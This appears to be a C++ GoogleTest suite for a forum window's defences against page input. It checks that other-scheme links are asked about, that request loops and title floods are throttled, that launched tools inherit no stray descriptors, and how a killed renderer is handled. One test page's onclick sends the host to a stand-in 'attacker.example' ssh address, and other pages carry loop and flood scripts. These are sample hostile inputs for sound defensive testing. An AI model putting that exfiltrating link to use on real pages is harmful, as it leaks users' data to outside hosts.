// What a page in the forum window can make the app do outside the page: hand an address to the
// desktop, run children that inherit the engine's descriptors, flood the window with titles, lose its
// process. The desktop's opener and the file tool are stand-ins first on PATH that write down what
// they were given and which descriptors they hold.

#include "ForumPages.h"
#include "LoopbackServer.h"
#include "PageScripts.h"
#include "TestPaths.h"

#include "machine/Machine.h"
#include "machine/ProfileMachine.h"
#include "reporter/ForumFenster.h"
#include "log/DebugLog.h"
#include "services/FileCommand.h"
#include "ui/MessageDialog.h"
#include "ui/MsgBox.h"

#include <gtest/gtest.h>

#include <algorithm>
#include <chrono>
#include <csignal>
#include <cstdlib>
#include <filesystem>
#include <fstream>
#include <iterator>
#include <set>
#include <sstream>
#include <string>
#include <vector>

#include <sys/stat.h>

namespace fs = std::filesystem;

namespace {

// Writes its arguments and the descriptors it was started with (a listing's own one included, the
// lowest free) next to itself; the files appear whole, by rename.
constexpr char kLoggingTool[] = "#!/bin/sh\n"
                                "ls /proc/self/fd > \"$0.fds.tmp\"\n"
                                "printf '%s\\n' \"$@\" > \"$0.args.tmp\"\n"
                                "mv \"$0.fds.tmp\" \"$0.fds\"\n"
                                "mv \"$0.args.tmp\" \"$0.args\"\n"
                                "echo data\n";

std::string ReadFile(const fs::path& file)
{
    std::ifstream in(file);
    return {std::istreambuf_iterator<char>(in), std::istreambuf_iterator<char>()};
}

std::set<int> Descriptors(const std::string& listing)
{
    std::set<int> numbers;
    std::istringstream lines(listing);
    for (std::string line; std::getline(lines, line);) numbers.insert(std::stoi(line));
    return numbers;
}

// A link that fills the top of the page, so that a click at (100, 100) of the viewer lands on it.
std::string LinkPage(const std::string& title, const std::string& attributes)
{
    return "<title>" + title + "</title><body style='margin:0'><a " + attributes +
           " style='display:block;height:200px;background:#ccd'>Weiter</a></body>";
}

} // namespace

class OutsideInputTest : public ForumPages {
protected:
    static void SetUpTestSuite()
    {
        StartToolkit();
        Application::SetExecutablePath(TestPaths::Bundle() / "Contents/MacOS/Zelvanto");
        std::string pattern = (fs::temp_directory_path() / "zelvanto-tools-XXXXXX").string();
        tools_ = mkdtemp(pattern.data());
        for (const char* tool : {"xdg-open", "file"}) {
            std::ofstream(tools_ / tool) << kLoggingTool;
            fs::permissions(tools_ / tool, fs::perms::owner_all);
        }
        const char* path = std::getenv("PATH");
        setenv("PATH", (tools_.string() + ":" + (path ? path : "/usr/bin:/bin")).c_str(), 1);
    }

    static void TearDownTestSuite()
    {
        std::error_code ec;
        fs::remove_all(tools_, ec);
    }

    void SetUp() override
    {
        for (const char* tool : {"xdg-open", "file"}) {
            fs::remove(tools_ / (std::string(tool) + ".args"));
            fs::remove(tools_ / (std::string(tool) + ".fds"));
        }
        ForumPages::SetUp();
    }

    // A click sent before the page takes input is dropped on a slow machine: the link shown in the
    // status line on hover says the page has it.
    static void ClickTheLink(ForumFenster& window)
    {
        QWidget* surface = ViewOf(window.web()).focusProxy();
        ASSERT_NE(surface, nullptr);
        int step = 0; // the mouse may already be there: it moves to and fro
        ASSERT_TRUE(WaitFor([&] {
            QTest::mouseMove(surface, QPoint(100 + step++ % 2, 100));
            return !window.Status().Text().empty();
        }));
        QTest::mouseClick(surface, Qt::LeftButton, {}, QPoint(100, 100));
    }

    static fs::path ToolLog(const char* tool, const char* what) { return tools_ / (std::string(tool) + "." + what); }

    static inline fs::path tools_;
};

// A click, a script and a redirect each reach an address of another scheme: the user is asked,
// "Nicht öffnen" the default, and nothing goes to the desktop nor shows as the page's document.
TEST_F(OutsideInputTest, AddressOfAnotherSchemeIsOnlyAskedAboutAndNeverShownAsTheDocument)
{
    server_.AddRedirect("/umleitung", "zelvantotest://umgeleitet/x");
    const struct {
        std::string name, page, address;
        bool click;
    } cases[] = {
        {"link", LinkPage("Link", "href='zelvantotest://payload/eins'"), "zelvantotest://payload/eins", true},
        {"mailto", LinkPage("Mail", "href='mailto:forum@kolmera.example?subject=Hallo'"),
         "mailto:forum@kolmera.example?subject=Hallo", true},
        {"script", LinkPage("Skript", "href='#' onclick=\"location.href='ssh://attacker.example/x?' + location.host\""),
         "ssh://attacker.example/x?" + server_.Base().substr(7), true},
        {"redirect", LinkPage("Umleitung", "href='/umleitung'"), "zelvantotest://umgeleitet/x", true},
        {"unasked", "<title>Ohne Klick</title><script>location.href = 'zelvantotest://ohne/klick'</script>",
         "zelvantotest://ohne/klick", false},
    };
    for (const auto& c : cases) {
        SCOPED_TRACE(c.name);
        questions_.clear();
        server_.AddPage("/" + c.name, c.page);
        System::DebugLogCapture log;
        const std::string title = c.page.substr(7, c.page.find("</title>") - 7);
        auto window = OpenOn("/" + c.name, title);
        if (c.click) ClickTheLink(*window);
        ASSERT_TRUE(WaitFor([&] { return log.Contains("ForumFenster.web.OutsideAddress refused: " + c.address); }))
            << ::testing::PrintToString(log.Lines());
        ASSERT_EQ(questions_.size(), 1u);
        const MessageDialog& question = questions_[0];
        EXPECT_NE(question.Message.find(c.address), std::string::npos) << question.Message;
        EXPECT_EQ(question.ActionButton.caption, "Nicht öffnen") << "the default button says no";
        EXPECT_EQ(question.AlternateActionButton.caption, "Öffnen");
        EXPECT_TRUE(question.AlternateActionButton.visible);
        EXPECT_TRUE(WaitFor([&] { return !window->bar().Visible(); }));
        for (const std::string& line : log.Lines())
            EXPECT_TRUE(line.find("Document") == std::string::npos || line.find(c.address) == std::string::npos)
                << line;
        EXPECT_EQ(window->Title(), title);
        EXPECT_EQ(window->web().ShownText(), "");
        EXPECT_EQ(ViewOf(window->web()).url().path().toStdString(), "/" + c.name);
        EXPECT_FALSE(fs::exists(ToolLog("xdg-open", "args")));
        EXPECT_TRUE(boxes_.empty()) << boxes_.front();
        window->Close();
    }
}

// A window the page opens only to reach an address of another scheme (a new-window link, window.open
// on a click) is asked about like any other and then goes, whatever the answer: no empty forum
// window stays behind. The page's own window stays.
TEST_F(OutsideInputTest, WindowOpenedOnlyForAnAddressOfAnotherSchemeGoesAfterTheQuestion)
{
    const struct {
        std::string name, attributes;
        bool open;
    } cases[] = {
        {"neuesfenster", "href='zelvantotest://neu/fenster' target='_blank'", false},
        {"fensteroeffnen", "href='#' onclick=\"window.open('zelvantotest://neu/skript'); return false\"", true},
    };
    for (const auto& c : cases) {
        SCOPED_TRACE(c.name);
        questions_.clear();
        open_ = c.open;
        server_.AddPage("/" + c.name, LinkPage("Fenster", c.attributes));
        System::DebugLogCapture log;
        auto window = OpenOn("/" + c.name, "Fenster");
        ClickTheLink(*window);
        ASSERT_TRUE(WaitFor([&] { return log.Contains("ForumFenster.web.OutsideAddress "); }))
            << ::testing::PrintToString(log.Lines());
        EXPECT_TRUE(log.Contains("ForumFenster.web.NewWindow"));
        EXPECT_EQ(questions_.size(), 1u);
        EXPECT_TRUE(WaitFor([&] {
            const auto windows = Window::OpenWindows();
            return std::none_of(windows.begin(), windows.end(), [&](const auto& open) {
                return std::dynamic_pointer_cast<ForumFenster>(open) && open != window;
            });
        })) << "the empty window the page opened is still open";
        EXPECT_TRUE(window->Visible());
        EXPECT_EQ(window->Title(), "Fenster");
        // The opener runs on its own: awaited, so that it writes nothing into the next test's files.
        if (c.open) EXPECT_TRUE(WaitFor([] { return fs::exists(ToolLog("xdg-open", "args")); }));
        window->Close();
    }
}

// A page that asks again and again, refused once, gets no question for a while: the user can close
// the window between them.
TEST_F(OutsideInputTest, PageThatAsksInALoopIsRefusedWithoutAQuestionAfterTheUserSaysNo)
{
    // Counts its tries in its title, which goes on while the window refuses them.
    server_.AddPage("/schleife", "<title>Schleife</title><script>var n = 0; setInterval(function () {"
                                 "  document.title = 'Versuch ' + ++n;"
                                 "  location.href = 'zelvantotest://immer/wieder'; }, 50);</script>");
    System::DebugLogCapture log;
    auto window = ForumFenster::Get();
    window->web().LoadURL(server_.Url("/schleife"));
    // The window shows a few titles a second, not each: any from the fortieth try on.
    ASSERT_TRUE(WaitFor([&] {
        const std::string title = window->Title();
        return title.starts_with("Versuch ") && std::stoi(title.substr(8)) >= 40;
    })) << window->Title();
    EXPECT_EQ(questions_.size(), 1u);
    const auto lines = log.Lines();
    EXPECT_EQ(std::count_if(lines.begin(), lines.end(),
                            [](const std::string& line) {
                                return line.starts_with("ForumFenster.web.OutsideAddress refused without asking: ");
                            }),
              1)
        << "logged once a quiet while: " << ::testing::PrintToString(lines);
    EXPECT_FALSE(fs::exists(ToolLog("xdg-open", "args")));
    window->Close();
}

// Said yes to, the address goes to the desktop's opener as it is, and the opener holds none of the
// engine's descriptors: only standard input, output and error.
TEST_F(OutsideInputTest, AddressTheUserOpensGoesToTheDesktopWithNoDescriptorOfTheApp)
{
    open_ = true;
    server_.AddPage("/mail", LinkPage("Mail", "href='mailto:forum@kolmera.example'"));
    auto window = OpenOn("/mail", "Mail");
    ClickTheLink(*window);
    ASSERT_TRUE(WaitFor([&] { return fs::exists(ToolLog("xdg-open", "args")); })); // written last
    EXPECT_EQ(ReadFile(ToolLog("xdg-open", "args")), "mailto:forum@kolmera.example\n");
    EXPECT_EQ(Descriptors(ReadFile(ToolLog("xdg-open", "fds"))), (std::set<int>{0, 1, 2, 3}))
        << ReadFile(ToolLog("xdg-open", "fds"));
    EXPECT_EQ(questions_.size(), 1u);
}

// The file tool parses what a Mac disk holds: with the engine running it still gets only its
// standard descriptors and the one file it is given.
TEST_F(OutsideInputTest, FileToolStartedWhileTheForumIsOpenHoldsOnlyTheFileItIsGiven)
{
    server_.AddPage("/seite", "<title>Seite</title>");
    auto window = OpenOn("/seite", "Seite");
    const fs::path root = tools_ / "mac";
    fs::create_directories(root / "Applications");
    std::ofstream(tools_ / "machine.json") << "{\"root\": \"" << root.string() << "\"}\n";
    zelvanto::machine::replaceCurrentMachine(zelvanto::machine::loadProfile(tools_ / "machine.json"));
    const fs::path file = root / "Applications" / "programm";
    std::ofstream(file) << "code";
    EXPECT_EQ(FileCommand::Describe(file), "data");
    ASSERT_TRUE(fs::exists(ToolLog("file", "fds")));
    const std::string arguments = ReadFile(ToolLog("file", "args"));
    const std::size_t handed = arguments.rfind("/dev/fd/");
    ASSERT_NE(handed, std::string::npos) << arguments;
    const int fd = std::stoi(arguments.substr(handed + 8));
    std::set<int> expected{0, 1, 2, fd, fd == 3 ? 4 : 3};
    EXPECT_EQ(Descriptors(ReadFile(ToolLog("file", "fds"))), expected) << ReadFile(ToolLog("file", "fds"));
}

// A title set in a loop reaches the window and the log a few times a second, and the last one stays.
TEST_F(OutsideInputTest, TitleFloodReachesTheWindowAndTheLogOnlyAFewTimesASecond)
{
    // Fifty titles a millisecond, two hundred in all: on a fast display they come at once, on a slow
    // one over seconds, as the engine hands them on.
    server_.AddPage("/flut", "<title>Start</title><script>var n = 0, flood = setInterval(function () {"
                             "  for (var i = 0; i < 50; ++i) document.title = 't' + n++;"
                             "  if (n >= 200) { clearInterval(flood); document.title = 'Ende'; }"
                             "}, 1);</script>");
    System::DebugLogCapture log;
    auto window = ForumFenster::Get();
    const auto start = std::chrono::steady_clock::now();
    window->web().LoadURL(server_.Url("/flut"));
    ASSERT_TRUE(WaitFor([&] { return window->Title() == "Ende"; }, 120000)) << window->Title();
    const auto elapsed = std::chrono::steady_clock::now() - start;
    const auto lines = log.Lines();
    const auto titles = std::count_if(lines.begin(), lines.end(), [](const std::string& line) {
        return line.starts_with("ForumFenster.web.TitleChanged: ");
    });
    // At most four a second, the document's own first one and the last besides.
    const auto bound = std::chrono::duration_cast<std::chrono::milliseconds>(elapsed).count() / 250 + 3;
    EXPECT_LE(titles, bound) << titles << " titles in " << elapsed.count() << " ns";
    EXPECT_EQ(lines.back(), "ForumFenster.web.TitleChanged: Ende") << "the last title is always told";
}

// A page whose process is killed: the window says so in place of the page, the log has a line, and
// the next load shows the page again.
TEST_F(OutsideInputTest, KilledPageProcessShowsAMessageAndTheNextLoadShowsThePageAgain)
{
    server_.AddPage("/seite", "<title>Seite</title><p>Forum</p>");
    auto window = OpenOn("/seite", "Seite");
    System::DebugLogCapture log;
    const qint64 renderer = ViewOf(window->web()).page()->renderProcessPid();
    ASSERT_GT(renderer, 0);
    ASSERT_EQ(::kill(static_cast<pid_t>(renderer), SIGKILL), 0);
    ASSERT_TRUE(WaitFor([&] { return !window->web().ShownText().empty(); }));
    EXPECT_EQ(window->web().ShownText(),
              "Die Seite wurde unerwartet beendet. Laden Sie sie erneut, um sie wieder anzuzeigen.");
    EXPECT_TRUE(log.Contains("HTMLViewer: the page's process ended (killed"));
    EXPECT_TRUE(log.Contains("ForumFenster.web.PageEnded: killed"));
    EXPECT_EQ(window->Title(), "Problem melden");
    EXPECT_FALSE(window->bar().Visible());

    window->web().LoadURL(server_.Url("/seite"));
    EXPECT_TRUE(WaitFor([&] { return Loaded(*window, "Seite") && window->web().ShownText().empty(); }))
        << window->Title() << " / " << window->web().ShownText();
    EXPECT_EQ(Evaluate(window->web(), "document.body.innerText"), "Forum");
}
